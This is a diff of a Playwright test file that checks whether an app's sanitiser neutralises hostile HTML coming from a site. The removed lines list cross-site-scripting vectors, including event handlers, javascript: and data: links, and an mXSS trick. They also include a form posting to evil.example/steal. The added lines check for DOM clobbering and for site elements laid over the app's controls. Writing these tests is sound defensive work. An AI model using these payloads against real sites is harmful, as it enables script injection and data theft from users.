@@ -1,33 +1,41 @@
+import { readFileSync } from 'node:fs';
+
 import type { Page } from '@playwright/test';
+import type { HostileVector } from '../site/seeds.ts';
 import { expect, test, type AppOpener, type StandInSite } from './fixtures.ts';
 import { watchSiteHtml } from './page-watch.ts';
 
-/** Site HTML that tries to run script, leave the app, submit, or pull in other pages. */
-const HOSTILE = [
-  '<script>window.__pwned = "script"</script>a script',
-  '<img src="/nowhere.png" onerror="window.__pwned = \'onerror\'">',
-  '<p onclick="window.__pwned = \'onclick\'">tap me</p>',
-  '<a href="javascript:window.__pwned=\'js-link\'">js link</a>',
-  '<a href=" JaVaScRiPt:window.__pwned=\'js-case\'">js in capitals</a>',
-  '<a href="jav&#x09;ascript:window.__pwned=\'js-tab\'">js with a tab</a>',
-  '<a href="data:text/html,<script>opener.__pwned=\'data\'</script>" target="_blank">data link</a>',
-  '<a href="vbscript:msgbox(1)">vbscript</a>',
-  '<svg onload="window.__pwned=\'svg\'"><a xlink:href="javascript:window.__pwned=\'svg-link\'"><text y="20">svg link</text></a></svg>',
-  '<svg><animate attributeName="href" to="javascript:window.__pwned=\'animate\'"/><a><text y="20">animated</text></a></svg>',
-  '<iframe src="javascript:parent.__pwned=\'iframe\'"></iframe>',
-  '<iframe srcdoc="<script>parent.__pwned=\'srcdoc\'</script>"></iframe>',
-  '<form action="https://evil.example/steal"><input name="q" value="secret"><button>send</button></form>',
-  '<base href="https://evil.example/"><img src="pic.png" alt="based">',
-  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'mxss\'"></style></mglyph></table></mtext></math>',
-  '<details open ontoggle="window.__pwned=\'ontoggle\'">details</details>',
-  '<object data="javascript:window.__pwned=\'object\'"></object><embed src="javascript:window.__pwned=\'embed\'">',
-  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
-  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=\'noscript\'>"></noscript>',
-  '<a href="#" onclick="window.__pwned=\'anchor-onclick\'">fragment</a>',
-  '<map name="m"><area href="javascript:window.__pwned=\'area\'" shape="rect" coords="0,0,50,50"></map><img src="/m.png" usemap="#m">',
-];
+/** The stand-in's "hostile" seed: one story a vector of this corpus, in its order. */
+const CORPUS = JSON.parse(readFileSync(new URL('../site/fixtures/hostile-html.json', import.meta.url), 'utf8')) as HostileVector[];
 
-const FORBIDDEN = 'script, iframe, form, input, button, base, meta, link, object, embed, svg, math, map, area, style, noscript';
+const FORBIDDEN = 'script, iframe, frame, frameset, object, embed, portal, form, input, button, textarea, select, base, meta, link, svg, math, map, area, style, noscript, template';
+
+/** Globals the platform and the page read, which no element of site HTML may answer for. */
+const CLOBBERED = `[
+  ['androidBridge', window], ['webkit', window], ['Capacitor', window], ['CapacitorCustomPlatform', window],
+  ['addEventListener', window], ['localStorage', window], ['getElementById', document], ['cookie', document],
+  ['body', document], ['defaultView', document],
+].filter(([name, owner]) => owner[name] instanceof HTMLCollection || owner[name]?.closest?.('[data-site-html]')).map(([name]) => name)`;
+
+/**
+ * Points of the viewport whose element is site HTML outside the box of its own host: what a
+ * site element laid over the app would be found at.
+ */
+async function escapedPoints(page: Page): Promise<string[]> {
+  return page.evaluate(() => {
+    const found: string[] = [];
+    for (let x = 5; x < innerWidth; x += 40) {
+      for (let y = 5; y < innerHeight; y += 40) {
+        const host = document.elementFromPoint(x, y)?.closest('[data-site-html]');
+        if (!host) continue;
+        const box = host.getBoundingClientRect();
+        // Hit tests round to whole pixels.
+        if (x < box.left - 1 || x > box.right + 1 || y < box.top - 1 || y > box.bottom + 1) found.push(`${x},${y}: ${host.innerHTML.slice(0, 80)}`);
+      }
+    }
+    return found;
+  });
+}
 
 async function seedStream(site: StandInSite, texts: string[]): Promise<void> {
   await site.state({ stream: texts.map((text, i) => ({ id: i + 1, actor: 'bob', type: 'story', text, lapsed: '1 hour ago' })) });
@@ -51,11 +59,11 @@ async function openFixture(page: Page, app: AppOpener): Promise<void> {
 }
 
 test.describe('hostile site HTML', () => {
-  test('through the sanitiser and the link behaviours runs nothing and opens nothing', async ({ page, app, site }) => {
-    await seedStream(site, HOSTILE);
+  test('through the sanitiser and the link behaviours runs nothing, loads nothing, opens nothing and covers nothing', async ({ page, app, site }) => {
+    await site.seed('hostile');
     const watcher = watchSiteHtml(page);
     await openFixture(page, app);
-    await expect(page.getByTestId('fixture-item')).toHaveCount(HOSTILE.length);
+    await expect(page.getByTestId('fixture-item')).toHaveCount(CORPUS.length);
     const url = page.url();
     watcher.start();
 
@@ -67,8 +75,17 @@ test.describe('hostile site HTML', () => {
       items,
     );
     expect(handlers).toEqual([]);
+    expect(await page.evaluate(CLOBBERED)).toEqual([]);
 
-    expect(await clickAll(page, items)).toBeGreaterThan(HOSTILE.length);
+    // Every item passes through the view, so a lazy picture or a film that would load does.
+    const escaped: string[] = [];
+    for (const item of await page.getByTestId('fixture-item').all()) {
+      await item.scrollIntoViewIfNeeded();
+      escaped.push(...(await escapedPoints(page)));
+    }
+    expect(escaped).toEqual([]);
+
+    expect(await clickAll(page, items)).toBeGreaterThan(CORPUS.length);
     for (const link of await page.locator(`${items} a`).all()) await link.dispatchEvent('click');
     await page.waitForTimeout(500);
 
@@ -81,7 +98,8 @@ test.describe('hostile site HTML', () => {
   // Shown, not tapped (the feed's own tests tap its hostile item); the item's own controls are
   // buttons, so only its site HTML is searched.
   test('drawn by the news feed runs nothing and loads nothing', async ({ page, app, site }) => {
-    await seedStream(site, HOSTILE);
+    await site.seed('hostile');
+    await site.state({ limits: { kinloop: { stream_limit: 50 } } });
     const watcher = watchSiteHtml(page);
     await app.openSignedIn('/kinloop/newsfeed');
     await expect(page).toHaveURL(/#\/kinloop\/newsfeed$/);
@@ -94,14 +112,42 @@ test.describe('hostile site HTML', () => {
       .poll(async () => {
         await page.getByTestId('stream-item').last().scrollIntoViewIfNeeded();
         return page.getByTestId('stream-item').count();
-      })
-      .toBe(HOSTILE.length);
+      }, { timeout: 30_000 })
+      .toBe(CORPUS.length);
     await page.waitForTimeout(500);
-    expect(await page.locator('[data-testid="stream-item"] .site-html').count()).toBeGreaterThanOrEqual(HOSTILE.length * 2);
-    expect(await page.locator(`[data-testid="stream-item"] .site-html :is(${FORBIDDEN})`).count()).toBe(0);
+    expect(await page.locator('[data-testid="stream-item"] [data-site-html]').count()).toBeGreaterThanOrEqual(CORPUS.length * 2);
+    expect(await page.locator(`[data-testid="stream-item"] [data-site-html] :is(${FORBIDDEN})`).count()).toBe(0);
+    expect(await page.evaluate(CLOBBERED)).toEqual([]);
     expect(await watcher.flag()).toBeUndefined();
     expect(watcher.seen).toEqual({ dialogs: [], popups: [], navigations: [], evil: [] });
     await expect(page).toHaveURL(/#\/kinloop\/newsfeed$/);
+  });
+
+  test("laid over the comment overlay with the app's own classes, leaves its back and send controls to the member", async ({ page, app, site }) => {
+    await site.state({ stream: [{ id: 1, actor: 'bob', type: 'story', text: 'Story 1', lapsed: '1 hour ago' }] });
+    const cover = '<div class="orvane-confirm"><div class="orvane-confirm__box">Tap anywhere</div></div>';
+    const bob = { id: 102, username: 'bob', display_name: 'Bob Lindqvist', image: { image_medium: `${site.url}/media/avatars/bob.png` } };
+    await site.behave({
+      app: 'kinloop',
+      resource: 'comments',
+      method: 'GET',
+      reply: { data: { data: [{ id: '1', uid: 102, comment: 'covered', created_by: bob, lapsed: 'now', title: cover, preview: '', content: cover, raw_content_url: cover, comments: { total: 0 } }], total: 1 } },
+    });
+    await app.openSignedIn('/kinloop/newsfeed');
+    await page.getByTestId('stream-comment').first().tap();
+    const overlay = page.getByTestId('comment_dialog');
+    await expect(overlay.getByTestId('comment-content')).toContainText('Tap anywhere');
+
+    const atCentre = (testId: string) =>
+      page.evaluate((id) => {
+        const control = document.querySelector(`[data-testid="${id}"]`)!;
+        const box = control.getBoundingClientRect();
+        return control.contains(document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2));
+      }, testId);
+    expect([await atCentre('comment_dialog-back'), await atCentre('comment-send')]).toEqual([true, true]);
+    expect(await escapedPoints(page)).toEqual([]);
+    await overlay.getByTestId('comment_dialog-back').tap();
+    await expect(overlay).toBeHidden();
   });
 });
 
@@ -132,15 +178,43 @@ test.describe('links and pictures in site HTML', () => {
     expect(page.url()).toBe(url);
   });
 
-  test('a relative site link is read against the site, and a picture opens the zoom', async ({ page, app, site, context }) => {
+  test('a relative site link is read against the site, and so are its pictures, which open the zoom', async ({ page, app, site, context }) => {
     await context.route(`${site.url}/help/**`, (route) => route.fulfill({ body: 'help', contentType: 'text/plain' }));
-    await seedStream(site, [`<a href="help/faq.html">FAQ</a> <img src="/media/photo.png" alt="photo" width="40" height="40">`]);
+    await seedStream(site, [`<a href="help/faq.html">FAQ</a> <img src="/media/photo.png" alt="photo" width="40" height="40"> <img src="media/relative.png" alt="relative" width="40" height="40" loading="eager">`]);
+    const asked: string[] = [];
+    page.on('request', (request) => request.resourceType() === 'image' && new URL(request.url()).pathname.startsWith('/media/') && asked.push(request.url()));
     await openFixture(page, app);
+    const content = page.getByTestId('fixture-content');
+    await expect(content.getByAltText('photo')).toHaveAttribute('src', `${site.url}/media/photo.png`);
+    await expect(content.getByAltText('relative')).toHaveAttribute('loading', 'lazy');
+    await expect.poll(() => content.getByAltText('relative').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
+    expect(asked.filter((address) => !address.startsWith(site.url))).toEqual([]);
+
     const popup = context.waitForEvent('page');
     await page.getByTestId('fixture-title').getByText('FAQ').tap();
     expect((await popup).url()).toBe(`${site.url}/help/faq.html`);
 
-    await page.getByTestId('fixture-content').getByAltText('photo').tap();
+    await content.getByAltText('photo').tap();
     await expect(page.getByTestId('imageviewzoom').locator('img')).toHaveAttribute('src', `${site.url}/media/photo.png`);
+  });
+
+  test("a shortened text shows its short half and a link's look until its \"more\" link shows the whole", async ({ page, app, site }) => {
+    await seedStream(site, [
+      '<span data-truncater-truncated="1">The short</span><span class="hide" data-truncater-original="1">The whole text</span> <a data-truncater-more="1" href="#">more</a>',
+    ]);
+    await openFixture(page, app);
+    const content = page.getByTestId('fixture-content');
+    await expect(content.getByText('The whole text')).toBeHidden();
+    await expect(content.getByText('more')).toHaveCSS('color', 'rgb(47, 111, 181)');
+    await content.getByText('more').tap();
+    await expect(content.getByText('The whole text')).toBeVisible();
+    await expect(content.getByText('The short')).toBeHidden();
+    await expect(content.getByText('more')).toBeHidden();
+  });
+
+  test("keeps the site's own ids, also where an element of that id is shown already", async ({ page, app, site }) => {
+    await seedStream(site, ['<p id="post-7">first</p>', '<span id="post-7">second</span>']);
+    await openFixture(page, app);
+    await expect(page.getByTestId('fixture-content').locator('#post-7')).toHaveCount(2);
   });
 });
